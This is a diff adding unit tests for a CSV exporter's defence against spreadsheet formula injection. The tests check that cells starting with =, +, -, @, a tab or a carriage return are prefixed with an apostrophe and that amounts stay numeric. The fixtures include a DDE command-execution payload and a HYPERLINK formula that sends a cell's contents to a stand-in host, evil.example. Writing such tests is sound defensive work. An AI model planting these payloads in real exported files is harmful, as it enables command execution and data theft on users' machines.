@@ -1,4 +1,4 @@
-import { csvTexto, importeDecimal } from './csv';
+import { csvTexto, importe, importeDecimal } from './csv';
 import { listasContador } from './listas';
 import { mesAnterior, mesDe } from './mes';
 import type { JsonObject } from '../../core/gateway';
@@ -80,6 +80,65 @@ describe('csv rows', () => {
 
   it('quotes a line break', () => {
     expect(csvTexto(['a'], [['x\ny']])).toBe('a\r\n"x\ny"\r\n');
+  });
+});
+
+describe('cells a spreadsheet would run as formulas', () => {
+  // Each value once in a text column and once in an amount column, as the file carries it.
+  it.each([
+    ['=cmd', "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
+    [
+      'a link that sends a neighbouring cell away',
+      '=HYPERLINK("http://evil.example/?d="&B2,"Ver")',
+      `"'=HYPERLINK(""http://evil.example/?d=""&B2,""Ver"")"`,
+      `"'=HYPERLINK(""http://evil.example/?d=""&B2,""Ver"")"`,
+    ],
+    ['@', '@SUM(1+1)', "'@SUM(1+1)", "'@SUM(1+1)"],
+    ['+', '+1+2', "'+1+2", "'+1+2"],
+    ['-', '-2+3', "'-2+3", "'-2+3"],
+    ['a tab', '\t=1+1', "'\t=1+1", "'\t=1+1"],
+    ['a carriage return', '\r=2+2', `"'\r=2+2"`, `"'\r=2+2"`],
+    // Text from the back office that looks like a negative number is still text.
+    ['a settlement number with a minus', '-004101', "'-004101", "'-004101"],
+    ['a negative amount', '-12.50', "'-12.50", '-12.50'],
+    ['an amount', '1234.50', '1234.50', '1234.50'],
+    ['a name with a comma', 'Pérez, Juan', '"Pérez, Juan"', '"Pérez, Juan"'],
+    ['a name with a quote', 'Juan "Nene"', '"Juan ""Nene"""', '"Juan ""Nene"""'],
+    ['a name with a line break', 'Juan\nPérez', '"Juan\nPérez"', '"Juan\nPérez"'],
+    ['a formula sign later in the text', 'Ana = Eva', 'Ana = Eva', 'Ana = Eva'],
+    ['an empty cell', '', '', ''],
+  ])('%s: %j', (_caso, valor, enTexto, enImporte) => {
+    expect(csvTexto(['Comprador', importe('Importe')], [[valor, valor]])).toBe(
+      `Comprador,Importe\r\n${enTexto},${enImporte}\r\n`,
+    );
+  });
+
+  it("neutralises the back office's texts in each file, and keeps the amounts as numbers", () => {
+    const compra = {
+      fechaconsumo: '2026-12-03 10:00:00',
+      autorizacion: '+7',
+      nrotarjeta: '6042100000000013',
+      nombre_socio: '@SUM(1+1)',
+      importecomercio: -1250,
+      anulada: 0,
+    };
+    const pago = {
+      fecha_liquidacion: '2026-12-09',
+      tipo_cbte_liquidacion: 26,
+      nro_liquidacion: '=1+1',
+      monto_liquidacion: 250075,
+      ret_iva: 0,
+      ret_gan: -120,
+      ret_iibb: 0,
+      ret_debcred: 0,
+    };
+    expect(autorizaciones.csv([compra]).split('\r\n')[1]).toBe(
+      "2026-12-03,'+7,***-0013,'@SUM(1+1),-12.50,No",
+    );
+    expect(liquidaciones.csv([pago]).split('\r\n')[1]).toBe("2026-12-09,Pago,'=1+1,-2500.75");
+    expect(retenciones.csv([pago]).split('\r\n')[1]).toBe(
+      "2026-12-09,Pago,'=1+1,-2500.75,-1.20,0.00,0.00,0.00",
+    );
   });
 });
 
